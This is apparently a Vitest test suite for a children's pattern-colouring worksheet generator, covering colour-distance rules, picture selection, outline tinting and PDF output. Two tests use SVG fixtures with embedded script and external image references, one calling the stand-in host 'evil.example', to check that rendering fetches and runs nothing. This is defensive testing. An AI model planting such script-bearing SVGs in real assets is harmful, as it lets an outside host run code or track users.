import { existsSync, readFileSync } from "node:fs";
import { fileURLToPath } from "node:url";
import { afterAll, beforeAll, describe, expect, it, vi } from "vitest";
import { generateSheet } from "../../framework/document";
import { provideCjkFontBytes, resetCjkFontSlot } from "../../framework/fonts";
import { cjkFontBytesForTests, makePng, readPdf } from "../../framework/nodeSupport";
import { flashcardImageUrl, setImageFetch } from "../../framework/pictures";
import { resetPack, servePack } from "./craftTestSupport";
import { outlineFromColour, outlineSvgUrl, renderSvgPixels, tintOutline } from "./outlines";
import { colourDistance, deltaE2000, hexToLab, type Lab } from "./colourDistance";
import { poolWindow } from "../../framework/random";
import {
  allPatternImageKeys,
  distinctColours,
  minRowColourDistance,
  pageKeys,
  generatePatternColoringPdf,
  normalizePatternParams,
  patternColoringDefaults,
  patternPageCount,
  planPatternPage,
} from "./patternColoring";
import { patternColoringTopics, patternPalette } from "./patternColoringData";
import { decodePng, pictureToPixels, type RgbaImage } from "./pixels";

const p = (patch: Partial<typeof patternColoringDefaults>) => ({ ...patternColoringDefaults, ...patch });

function tintShare(img: RgbaImage, hex: string): number {
  const n = parseInt(hex.slice(1), 16);
  const [r, g, b] = [(n >> 16) & 255, (n >> 8) & 255, n & 255];
  let hits = 0;
  for (let i = 0; i < img.width * img.height; i++) {
    const o = i * 4;
    if (img.data[o] === r && img.data[o + 1] === g && img.data[o + 2] === b && img.data[o + 3]! > 0) hits++;
  }
  return hits / (img.width * img.height);
}

function opaqueShare(img: RgbaImage): number {
  let n = 0;
  for (let i = 0; i < img.width * img.height; i++) if (img.data[i * 4 + 3]! >= 64) n++;
  return n / (img.width * img.height);
}

const ringOutline = (open: boolean) =>
  decodePng(
    makePng(40, 40, (x, y) => {
      const d = Math.hypot(x - 20, y - 20);
      const onRing = Math.abs(d - 12) < 1.2 && !(open && x > 28 && Math.abs(y - 20) < 4);
      return onRing ? [0, 0, 0, 255] : [0, 0, 0, 0];
    }),
  );
const disc = decodePng(makePng(40, 40, (x, y) => (Math.hypot(x - 20, y - 20) < 12.5 ? [200, 50, 50, 255] : [0, 0, 0, 0])));

describe("pattern plan", () => {
  it.each([
    ["AB", 4, 8, 4],
    ["AABB", 4, 16, 8],
    ["ABC", 6, 18, 12],
  ] as const)("%s over %i cycles: %i slots, %i printed coloured", (patternType, cycles, total, filled) => {
    const { rows } = planPatternPage(p({ patternType, cycles }), 0);
    for (const row of rows) {
      expect(row.slots).toHaveLength(total);
      expect(row.filledCount).toBe(filled);
      expect(new Set(row.colors).size).toBe(row.colors.length);
      for (const c of row.colors) expect(patternPalette).toContain(c);
    }
  });

  it("caps the random mix at the smallest pool, whatever the stored count", () => {
    expect(patternPageCount(p({ rows: 6, count: 9 }))).toBe(2);
    expect(normalizePatternParams({ rows: 7, cycles: 2, patternType: "ABAB", topic: "x", count: 0 } as never)).toMatchObject({
      rows: 5,
      cycles: 5,
      patternType: "AB",
      topic: "random",
      count: 1,
    });
    expect(allPatternImageKeys()).toContain("tambourine");
  });
});

describe("a page a child can use", () => {
  const topics = ["random", ...patternColoringTopics.map((t) => t.key)];

  it("never puts two colours closer than CIEDE2000 20 in one row (orange/yellow, red/pink, green/teal)", () => {
    let rowsSeen = 0;
    for (const patternType of ["AB", "ABC", "AABB"]) {
      for (let seed = 1; seed <= 400; seed++) {
        for (const { rows } of [planPatternPage(p({ patternType, seed, rows: 6 }), 0), planPatternPage(p({ patternType, seed, rows: 6, topic: "fruits" }), 2)]) {
          for (const row of rows) {
            rowsSeen++;
            expect(new Set(row.colors).size).toBe(row.colors.length);
            for (let i = 0; i < row.colors.length; i++) {
              for (let j = i + 1; j < row.colors.length; j++) expect(colourDistance(row.colors[i]!, row.colors[j]!), `${row.colors}`).toBeGreaterThanOrEqual(minRowColourDistance);
            }
          }
        }
      }
    }
    expect(rowsSeen).toBe(3 * 400 * 12);
    // the three look-alike pairs of the palette are what the rule keeps apart
    expect(colourDistance("#F39C12", "#F1C40F")).toBeLessThan(minRowColourDistance);
    expect(colourDistance("#E74C3C", "#E91E63")).toBeLessThan(minRowColourDistance);
    expect(colourDistance("#27AE60", "#16A085")).toBeLessThan(minRowColourDistance);
  });

  it("keeps the shuffled palette's colours where none is close: the row is its first colours", () => {
    expect(distinctColours(["#3498DB", "#E74C3C", "#F1C40F", "#27AE60"], 3)).toEqual(["#3498DB", "#E74C3C", "#F1C40F"]);
    expect(distinctColours(["#F39C12", "#F1C40F", "#E74C3C", "#E91E63", "#3498DB"], 3)).toEqual(["#F39C12", "#E74C3C", "#3498DB"]);
  });

  it("CIEDE2000 matches the published test pairs (Sharma, Wu and Dalal)", () => {
    const pairs: [Lab, Lab, number][] = [
      [[50, 2.6772, -79.7751], [50, 0, -82.7485], 2.0425],
      [[50, 0, 0], [50, -1, 2], 2.3669],
      [[50, 2.5, 0], [73, 25, -18], 27.1492],
      [[60.2574, -34.0099, 36.2677], [60.4626, -34.1751, 39.4387], 1.2644],
      [[2.0776, 0.0795, -1.135], [0.9033, -0.0636, -0.5514], 0.9082],
    ];
    for (const [a, b, want] of pairs) expect(deltaE2000(a, b)).toBeCloseTo(want, 3);
    // sRGB white is L 100 and black L 0
    expect(hexToLab("#FFFFFF")[0]).toBeCloseTo(100, 2);
    expect(hexToLab("#000000")[0]).toBeCloseTo(0, 5);
  });

  it("never shows one picture in two rows of a page, over many seeds, every topic and row count", () => {
    let pages = 0;
    for (const topic of topics) {
      for (const rows of [4, 5, 6]) {
        for (let seed = 1; seed <= 150; seed++) {
          const params = p({ topic, rows, seed, count: 9 });
          for (let page = 0; page < patternPageCount(params); page++) {
            const keys = planPatternPage(params, page).rows.map((r) => r.slug);
            expect(new Set(keys).size, `${topic} ${rows} rows seed ${seed} page ${page}: ${keys}`).toBe(rows);
            pages++;
          }
        }
      }
    }
    expect(pages).toBeGreaterThan(10_000);
  });

  it("takes a page's pictures from the pool's seeded window where it has no repeat", () => {
    const pool = patternColoringTopics.find((t) => t.key === "fruits")!.pool;
    const base = 7 * 7919 * 37;
    expect(pageKeys(pool, 5, base, 0)).toEqual(poolWindow(pool, 5, base, 0));
    // ten pictures, six rows: the second page runs into the next pass and passes over what it has
    const insects = patternColoringTopics.find((t) => t.key === "insects")!.pool;
    for (let s = 1; s <= 50; s++) {
      const second = pageKeys(insects, 6, s * 7919 * 37, 1);
      const plain = poolWindow(insects, 6, s * 7919 * 37, 1);
      expect(second.slice(0, 4)).toEqual(plain.slice(0, 4));
      expect(new Set(second).size).toBe(6);
    }
  });
});

describe("tinting", () => {
  it("fills a closed outline inside and leaves the outside clear", () => {
    const t = tintOutline(ringOutline(false), "#27AE60", null);
    expect(tintShare(t.image, "#27AE60")).toBeGreaterThan(0.2);
    expect(t.image.data[3]).toBe(0);
    expect(t.silhouetteStyle).toBe(false);
  });

  it("takes the area from the colour picture's silhouette when the outline does not close", () => {
    const open = ringOutline(true);
    const centre = (20 * 40 + 20) * 4;
    const alone = tintOutline(open, "#3498DB", null).image; // the flood ran inside: only the ink is tinted
    expect(alone.data[centre + 3]).toBe(0);
    const withSilhouette = tintOutline(open, "#3498DB", disc).image;
    expect([...withSilhouette.data.subarray(centre, centre + 4)]).toEqual([0x34, 0x98, 0xdb, 255]);
    expect(tintShare(withSilhouette, "#3498DB")).toBeGreaterThan(0.2);
  });

  it("tints a filled silhouette drawing as a whole", () => {
    const blob = decodePng(makePng(20, 20, (x, y) => (x > 1 && x < 18 && y > 1 && y < 18 ? [0, 0, 0, 255] : [0, 0, 0, 0])));
    const t = tintOutline(blob, "#E74C3C", null);
    expect(t.silhouetteStyle).toBe(true);
    expect(tintShare(t.image, "#E74C3C")).toBeGreaterThan(0.6);
  });

  const pack = fileURLToPath(new URL("../../../build/content/", import.meta.url));
  const poolKeys = [...new Set(patternColoringTopics.flatMap((t) => t.pool))];
  const colourOf = (key: string) => {
    const url = flashcardImageUrl(key);
    const file = url && pack + new URL(url).pathname.slice(1);
    return file && existsSync(file) ? pictureToPixels(new Uint8Array(readFileSync(file))) : null;
  };

  it.skipIf(!existsSync(pack))("traced outlines of every pool picture tint to something other than the plain outline", () => {
    for (const key of poolKeys) {
      const colour = colourOf(key);
      if (!colour) continue; // the pack has no picture: the slot stays empty
      const outline = outlineFromColour(colour);
      const tinted = tintOutline(outline, "#9B59B6", colour).image;
      expect(tintShare(tinted, "#9B59B6") / opaqueShare(colour), key).toBeGreaterThan(0.2);
      expect(tintShare(outline, "#9B59B6")).toBe(0);
    }
  });

  it.skipIf(!existsSync(pack))(
    "the pack's outline drawings of every pool picture tint their inside, and a scene on a ground is no solid square",
    async () => {
      const faults: string[] = [];
      for (const key of poolKeys.filter((k) => outlineSvgUrl(k))) {
        const svg = new Uint8Array(readFileSync(pack + new URL(outlineSvgUrl(key)!).pathname.slice(1)));
        const outline = await renderSvgPixels(svg);
        if (!outline) {
          faults.push(`${key}: not rendered`);
          continue;
        }
        // the sheet tints a pack outline by its own lines alone
        const tinted = tintOutline(outline, "#E91E63", null).image;
        const share = tintShare(tinted, "#E91E63");
        const c = colourOf(key);
        const cover = c ? opaqueShare(c) : 0.5;
        // a scene on a square ground (sunrise, fog) tints what its own lines enclose, or its lines
        const least = cover >= 0.75 ? 0.02 : 0.2 * Math.min(cover, 0.5);
        if (share < least) faults.push(`${key}: tint ${share.toFixed(3)} of a picture covering ${cover.toFixed(2)}`);
        if (share > 0.6) faults.push(`${key}: tinted as a solid block (${share.toFixed(2)})`);
      }
      expect(faults).toEqual([]);
    },
    240_000,
  );
});

describe("outline drawings from the host", () => {
  it("are rendered by the shared rasteriser, in Node as in the page: a script runs nothing and an image fetches nothing", async () => {
    const fetchSpy = vi.fn(async () => new Response(null, { status: 404 }));
    vi.stubGlobal("fetch", fetchSpy);
    try {
      const svg = new TextEncoder().encode(
        '<svg xmlns="http://www.w3.org/2000/svg" width="72" height="72" viewBox="0 0 72 72"><script>fetch("/x")</script>' +
          '<image href="/external.png" width="72" height="72"/><circle cx="36" cy="36" r="24" fill="none" stroke="#000" stroke-width="2"/></svg>',
      );
      const out = await renderSvgPixels(svg);
      expect(out).not.toBeNull();
      expect([out!.width, out!.height]).toEqual([256, 256]);
      // the ring is there: the centre clear, a point on the ring (x = 36 + 24 units) inked
      expect(out!.data[(128 * 256 + 128) * 4 + 3]).toBe(0);
      expect(out!.data[(128 * 256 + Math.round((60 / 72) * 256)) * 4 + 3]).toBeGreaterThan(128);
      expect(tintShare(tintOutline(out!, "#27AE60", null).image, "#27AE60")).toBeGreaterThan(0.3);
      expect(fetchSpy).not.toHaveBeenCalled();
    } finally {
      vi.unstubAllGlobals();
    }
  });

  it("gives nothing for text that is not an SVG", async () => {
    expect(await renderSvgPixels(new TextEncoder().encode("<html>not found</html>"))).toBeNull();
  });
});

describe("pattern document", () => {
  const colour = makePng(32, 32, (x, y) => (Math.hypot(x - 16, y - 16) < 12 ? [240, 200, 40, 255] : [0, 0, 0, 0]));
  const hostile =
    '<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" width="72" height="72">' +
    '<script>fetch("http://evil.example/run")</script><image href="http://evil.example/pic.png" width="72" height="72"/>' +
    '<circle cx="36" cy="36" r="30" fill="none" stroke="#000" stroke-width="2"/></svg>';
  const fake = servePack((path) => (path.endsWith(".svg") ? hostile : colour));
  beforeAll(() => provideCjkFontBytes(cjkFontBytesForTests()));
  afterAll(() => {
    resetCjkFontSlot();
    setImageFetch(null);
  });

  it("fetches nothing an SVG names, and draws every slot in the answer version", async () => {
    resetPack(fake);
    const params = p({ topic: "insects", rows: 4, cycles: 4, count: 1, withAnswer: true });
    const { bytes, missingPictures } = await generateSheet(generatePatternColoringPdf, params);
    expect(fake.fetched.some((u) => u.includes("evil"))).toBe(false);
    expect(fake.fetched.some((u) => u.endsWith(".svg"))).toBe(true);
    expect(missingPictures).toEqual([]);
    const [page] = await readPdf(bytes);
    expect(page!.text).toContain("答案版（完整规律已涂色）");
    expect(page!.text).toContain("规律：AB · AB · AB");
  });
});
